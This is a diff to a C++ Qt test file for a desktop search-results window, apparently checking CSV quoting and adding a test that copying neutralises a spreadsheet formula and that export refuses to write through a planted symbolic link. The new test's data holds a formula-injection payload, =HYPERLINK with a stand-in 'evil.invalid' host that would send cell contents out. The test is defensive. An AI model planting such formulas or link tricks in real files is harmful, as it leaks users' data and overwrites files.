@@ -8,6 +8,7 @@
 #include <QApplication>
 #include <QClipboard>
 #include <QFile>
+#include <QFileInfo>
 #include <QHeaderView>
 #include <QLabel>
 #include <QMenu>
@@ -309,9 +310,42 @@ TEST_F(DesktopWindow, ARowIsCopiedAndExportedWithItsChinese) {
         csv.endsWith("\r\n\""
                      "\xE7\xBD\x91\xE7\x9B\x98\xE8\xB5\x84\xE6\x96\x99"  // 网盘资料
                      ", \xE7\xAC\xAC"                                    // , 第
-                     "2\xE9\x83\xA8\",12.5 MB,"                          // 2部",
-                     "http://x.invalid/2?q=\xE7\xBD\x91\xE7\x9B\x98\r\n"))
+                     "2\xE9\x83\xA8\",\"12.5 MB\",\""                    // 2部",
+                     "http://x.invalid/2?q=\xE7\xBD\x91\xE7\x9B\x98\"\r\n"))
         << csv.toStdString();
+}
+
+// A page title that is a spreadsheet formula, copied and exported; then an
+// export to a planted link, which is refused and said.
+TEST_F(DesktopWindow, FormulasAreCopiedAsTextAndNoExportGoesThroughALink) {
+    add_row({"=HYPERLINK(\"http://evil.invalid/?d=\"&A1,\"click\")", "-1", "http://x.invalid/1"});
+    list()->setFocus();
+    list()->selectRow(0);
+    key(list(), Qt::Key_C, Qt::ControlModifier);
+    EXPECT_EQ(QApplication::clipboard()->text(),
+              QStringLiteral(u"'=HYPERLINK(\"http://evil.invalid/?d=\"&A1,\"click\")\t'-1\t"
+                             u"http://x.invalid/1"));
+
+    QTemporaryDir dir;
+    const QString target = dir.filePath(QStringLiteral(u"notes.txt"));
+    const QString link = dir.filePath(QStringLiteral(u"results.csv"));
+    {
+        QFile file(target);
+        ASSERT_TRUE(file.open(QIODevice::WriteOnly));
+        file.write("keep");
+    }
+    ASSERT_TRUE(QFile::link(target, link));
+    set_export_path_chooser([&](const QString&) { return link; });
+    std::unique_ptr<QMenu> menu(list()->make_context_menu(0));
+    for (QAction* action : menu->actions()) {
+        if (action->text() == QStringLiteral(u"导出 CSV…")) action->trigger();
+    }
+    QFile file(target);
+    ASSERT_TRUE(file.open(QIODevice::ReadOnly));
+    EXPECT_EQ(file.readAll(), QByteArray("keep"));
+    EXPECT_TRUE(QFileInfo(link).isSymLink());
+    ASSERT_EQ(messages.size(), 1u);
+    EXPECT_TRUE(messages[0].text.starts_with("所选文件是符号链接，未写入："));
 }
 
 // A header click during a search sorts at once; rows arriving later take
